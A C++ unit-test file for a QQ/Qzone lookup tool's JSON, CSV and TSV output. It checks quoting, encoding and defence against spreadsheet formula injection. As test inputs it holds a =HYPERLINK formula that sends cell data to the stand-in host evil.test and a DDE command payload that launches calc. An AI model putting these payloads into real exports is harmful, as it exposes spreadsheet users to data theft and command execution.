// The lines a batch writes, read back as their readers read them: JSON by a
// JSON parser, CSV and TSV by Python's csv module.

#include "batch/output_format.h"
#include "batch/stored_lookups.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <string>

namespace {

using batch::Format;
using batch::Result;

const Result kValues{"12345",
                     std::vector<std::pair<std::string, std::string>>{{"address", "http://user.qzone.qq.com/12345"},
                                                                      {"visitcount", "1,234"},
                                                                      {"dayvisit", "say \"hi\""},
                                                                      {"sun", "a\tb"},
                                                                      {"love", "line\nbreak"},
                                                                      {"rain", "高"},
                                                                      {"level", "3"}},
                     {},
                     {},
                     {},
                     {}};
const Result kFailure{"9999", std::nullopt, "请输入正确的QQ号码", "not a QQ number (the smallest is 10000)", "not-a-number", {}};
const Result kNotUtf8{std::string("12\xB8\xDF", 4), std::nullopt, "x", "HTTP 503, 3 tries", "http-503", {}};

// What Python's csv module reads from text in the dialect, as JSON rows.
nlohmann::json ReadBack(const std::string& text, const char* dialect) {
    char name[] = "/tmp/ziventa-csv-XXXXXX";
    const int fd = mkstemp(name);
    if (fd < 0) return nullptr;
    close(fd);
    const std::string file = name;
    std::ofstream(file, std::ios::binary) << text;
    const std::string command = "/usr/bin/python3 -c 'import csv, json, sys; "
                                "print(json.dumps(list(csv.reader(open(sys.argv[1], newline=\"\", encoding=\"utf-8\"), "
                                "dialect=\"" + std::string(dialect) + "\")), ensure_ascii=False))' " + file;
    std::string out;
    if (std::FILE* pipe = popen(command.c_str(), "r")) {
        char buffer[4096];
        while (std::size_t n = std::fread(buffer, 1, sizeof buffer, pipe)) out.append(buffer, n);
        pclose(pipe);
    }
    std::remove(file.c_str());
    return nlohmann::json::parse(out, nullptr, false);
}

}  // namespace

TEST(OutputFormat, JsonLinesParseBackToTheSameTexts) {
    const std::string values = batch::Line(Format::Json, kValues);
    EXPECT_EQ(values.back(), '\n');
    const nlohmann::json v = nlohmann::json::parse(values);
    EXPECT_EQ(v.dump(), R"x({"address":"http://user.qzone.qq.com/12345","dayvisit":"say \"hi\"","level":"3","love":"line\nbreak","rain":"高","sun":"a\tb","uin":"12345","visitcount":"1,234"})x");
    const std::string start = R"x({"uin": "12345", "address": "http://user.qzone.qq.com/12345", "visitcount": "1,234")x";
    EXPECT_EQ(values.substr(0, start.size()), start) << "keys in order";
    EXPECT_EQ(batch::Line(Format::Json, kFailure),
              "{\"uin\": \"9999\", \"error\": \"请输入正确的QQ号码\", \"reason\": \"not a QQ number (the smallest is 10000)\", "
              "\"code\": \"not-a-number\"}\n");
    EXPECT_EQ(batch::Header(Format::Json), "");
}

TEST(OutputFormat, CsvAndTsvReadBackByPythonsCsvModule) {
    for (const auto& [format, dialect] : {std::pair(Format::Csv, "excel"), std::pair(Format::Tsv, "excel-tab")}) {
        SCOPED_TRACE(dialect);
        const std::string text = batch::Header(format) + batch::Line(format, kValues) + batch::Line(format, kFailure) +
                                 batch::Line(format, kNotUtf8);
        const nlohmann::json rows = ReadBack(text, dialect);
        ASSERT_TRUE(rows.is_array()) << text;
        ASSERT_EQ(rows.size(), 4u) << rows.dump();
        EXPECT_EQ(rows[0].dump(), R"x(["uin","address","visitcount","dayvisit","sun","love","rain","level","error","reason","code"])x");
        EXPECT_EQ(rows[1].dump(), R"x(["12345","http://user.qzone.qq.com/12345","1,234","say \"hi\"","a\tb","line\nbreak","高","3","","",""])x");
        EXPECT_EQ(rows[2].dump(), R"x(["9999","","","","","","","","请输入正确的QQ号码","not a QQ number (the smallest is 10000)","not-a-number"])x");
        EXPECT_EQ(rows[3][0], "12\xEF\xBF\xBD\xEF\xBF\xBD") << "bytes that are not UTF-8 become U+FFFD";
        EXPECT_EQ(rows[3][9], "HTTP 503, 3 tries");
    }
}

// A text from a reply or the history file that a spreadsheet would run as a
// formula opens as text: CSV and TSV give it a leading apostrophe (read back by
// Python's csv module, in every column, the number's included); plain numbers,
// signed or not, stay numbers; JSON keeps every text exactly.
TEST(OutputFormat, FormulasOpenAsTextInCsvAndTsvAndJsonKeepsThem) {
    struct Row {
        const char* name;
        std::string text;
        std::string csv;  // as the csv module reads the field back
    };
    const Row rows[] = {
        {"hyperlink", "=HYPERLINK(\"http://evil.test/?\"&A1,\"click\")", "'=HYPERLINK(\"http://evil.test/?\"&A1,\"click\")"},
        {"dde_plus", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"at_function", "@SUM(1)", "'@SUM(1)"},
        {"minus_formula", "-2+3", "'-2+3"},
        {"minus_alone", "-", "'-"},
        {"tab_first", "\t=1+1", "'\t=1+1"},
        {"carriage_return_first", "\r=1+1", "'\r=1+1"},
        {"equals_in_chinese", "=高", "'=高"},
        {"negative_number", "-5", "-5"},
        {"positive_number", "+3", "+3"},
        {"decimal", "1.5", "1.5"},
        {"negative_decimal", "-0.25", "-0.25"},
        {"negative_point_five", "-.5", "-.5"},
        {"equals_later", "a=b", "a=b"},
        {"empty", "", ""},
        {"dash_inside", "1-2", "1-2"},
    };
    for (const auto& [format, dialect] : {std::pair(Format::Csv, "excel"), std::pair(Format::Tsv, "excel-tab")}) {
        SCOPED_TRACE(dialect);
        std::string text = batch::Header(format);
        for (const Row& row : rows) {
            std::vector<std::pair<std::string, std::string>> values = {{"address", row.text}};
            for (const char* key : {"visitcount", "dayvisit", "sun", "love", "rain", "level"}) values.emplace_back(key, row.text);
            text += batch::Line(format, Result{row.text, values, {}, {}, {}, {}});
            text += batch::Line(format, Result{row.text, std::nullopt, row.text, row.text, row.text,
                                               batch::Stored{"2026-12-12T21:43:07.250Z", "query"}});
        }
        const nlohmann::json read = ReadBack(text, dialect);
        ASSERT_TRUE(read.is_array()) << text;
        ASSERT_EQ(read.size(), 1 + 2 * std::size(rows));
        for (std::size_t i = 0; i < std::size(rows); ++i) {
            SCOPED_TRACE(rows[i].name);
            const nlohmann::json& values = read[1 + 2 * i];
            const nlohmann::json& failure = read[2 + 2 * i];
            ASSERT_EQ(values.size(), 11u);
            for (std::size_t f = 0; f < 8; ++f) EXPECT_EQ(values[f], rows[i].csv) << "column " << f;
            EXPECT_EQ(values[8], "");
            EXPECT_EQ(values[9], "");
            EXPECT_EQ(values[10], "");
            ASSERT_EQ(failure.size(), 13u) << "with the columns at and source";
            EXPECT_EQ(failure[0], rows[i].csv);
            EXPECT_EQ(failure[1], "2026-12-12T21:43:07.250Z");
            EXPECT_EQ(failure[2], "query");
            EXPECT_EQ(failure[10], rows[i].csv);
            EXPECT_EQ(failure[11], rows[i].csv);
            EXPECT_EQ(failure[12], rows[i].csv);
        }
    }
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        const nlohmann::json json =
            nlohmann::json::parse(batch::Line(Format::Json, Result{row.text, std::nullopt, row.text, row.text, row.text, {}}));
        EXPECT_EQ(json["uin"], row.text);
        EXPECT_EQ(json["error"], row.text);
        EXPECT_EQ(json["reason"], row.text);
        EXPECT_EQ(json["code"], row.text);
    }
}

// A stored lookup's line has "at" and "source" after "uin", the other keys
// and columns as a batch's; an empty "at" (a time no calendar holds) keeps
// its place, so that no column moves.
TEST(OutputFormat, AStoredLookupHasAtAndSourceAfterUin) {
    Result values = kValues;
    values.stored = batch::Stored{"2026-12-12T21:43:07.250Z", "record"};
    Result failure = kFailure;
    failure.stored = batch::Stored{"", "window"};
    EXPECT_EQ(batch::Line(Format::Json, values),
              R"x({"uin": "12345", "at": "2026-12-12T21:43:07.250Z", "source": "record", )x"
              R"x("address": "http://user.qzone.qq.com/12345", "visitcount": "1,234", "dayvisit": "say \"hi\"", )x"
              R"x("sun": "a\tb", "love": "line\nbreak", "rain": "高", "level": "3"})x"
              "\n");
    EXPECT_EQ(batch::Line(Format::Json, failure),
              R"x({"uin": "9999", "at": "", "source": "window", "error": "请输入正确的QQ号码", )x"
              R"x("reason": "not a QQ number (the smallest is 10000)", "code": "not-a-number"})x"
              "\n");
    EXPECT_EQ(batch::Header(Format::Json, true), "");
    for (const auto& [format, dialect] : {std::pair(Format::Csv, "excel"), std::pair(Format::Tsv, "excel-tab")}) {
        SCOPED_TRACE(dialect);
        const nlohmann::json rows =
            ReadBack(batch::Header(format, true) + batch::Line(format, values) + batch::Line(format, failure), dialect);
        ASSERT_TRUE(rows.is_array());
        ASSERT_EQ(rows.size(), 3u) << rows.dump();
        EXPECT_EQ(rows[0].dump(),
                  R"x(["uin","at","source","address","visitcount","dayvisit","sun","love","rain","level","error","reason","code"])x");
        EXPECT_EQ(rows[1].dump(), R"x(["12345","2026-12-12T21:43:07.250Z","record","http://user.qzone.qq.com/12345","1,234",)x"
                                  R"x("say \"hi\"","a\tb","line\nbreak","高","3","","",""])x");
        EXPECT_EQ(rows[2].dump(), R"x(["9999","","window","","","","","","","","请输入正确的QQ号码",)x"
                                  R"x("not a QQ number (the smallest is 10000)","not-a-number"])x");
    }
}

// Columns of other kinds (--watched's "uin") as Line writes its own: JSON
// objects, or CSV and TSV rows under their header, quoted and made plain text alike.
TEST(OutputFormat, OtherColumnsAreWrittenAsLinesAre) {
    EXPECT_EQ(batch::FieldsLine(Format::Json, {{"uin", "12345"}}), "{\"uin\": \"12345\"}\n");
    EXPECT_EQ(batch::FieldsLine(Format::Json, {{"uin", "a\"b\n"}, {"k", "v"}}), "{\"uin\": \"a\\\"b\\n\", \"k\": \"v\"}\n");
    EXPECT_EQ(batch::FieldsHeader(Format::Json, {"uin"}), "");
    for (const auto& [format, dialect] : {std::pair(Format::Csv, "excel"), std::pair(Format::Tsv, "excel-tab")}) {
        SCOPED_TRACE(dialect);
        const std::string text = batch::FieldsHeader(format, {"uin"}) + batch::FieldsLine(format, {{"uin", "12345"}}) +
                                 batch::FieldsLine(format, {{"uin", "=1+1"}}) +
                                 batch::FieldsLine(format, {{"uin", "a,\tb\"c\nd"}});
        const nlohmann::json rows = ReadBack(text, dialect);
        ASSERT_TRUE(rows.is_array()) << text;
        EXPECT_EQ(rows.dump(), R"x([["uin"],["12345"],["'=1+1"],["a,\tb\"c\nd"]])x");
    }
}

// A stored failure prints the code it was kept with; one kept before codes
// were prints the code its reason says for certain, else none; a lookup with
// values has an empty code in its column.
TEST(OutputFormat, AStoredLookupsCodeIsKeptOrWorkedOutOfItsReason) {
    struct Row { const char* name; bool ok; const char* reason; const char* kept; const char* shown; };
    const Row rows[] = {
        {"kept_with_its_code", false, "proxy asks for a password", "proxy-auth", "proxy-auth"},
        {"kept_before_codes_status", false, "HTTP 503, 3 tries", "", "http-503"},
        {"kept_before_codes_time_out", false, "no answer for 30 s", "", "no-answer"},
        {"kept_before_codes_curls_words", false, "weird server reply", "", ""},
        {"values", true, "", "", ""},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        history::Lookup l;
        l.number = "12345";
        l.atMs = 1000;
        l.ok = row.ok;
        if (row.ok) l.values = {"http://user.qzone.qq.com/12345", "1", "2", "3", "4", "5", "6"};
        l.error = row.ok ? "" : "e";
        l.reason = row.reason;
        l.code = row.kept;
        const nlohmann::json json = nlohmann::json::parse(batch::StoredLine(Format::Json, l));
        if (row.ok) {
            EXPECT_FALSE(json.contains("code"));
        } else {
            EXPECT_EQ(json["code"], row.shown);
        }
        const std::string csv = batch::StoredLine(Format::Csv, l);
        EXPECT_EQ(csv.substr(csv.rfind(',') + 1), std::string(row.shown) + "\r\n") << csv;
    }
}
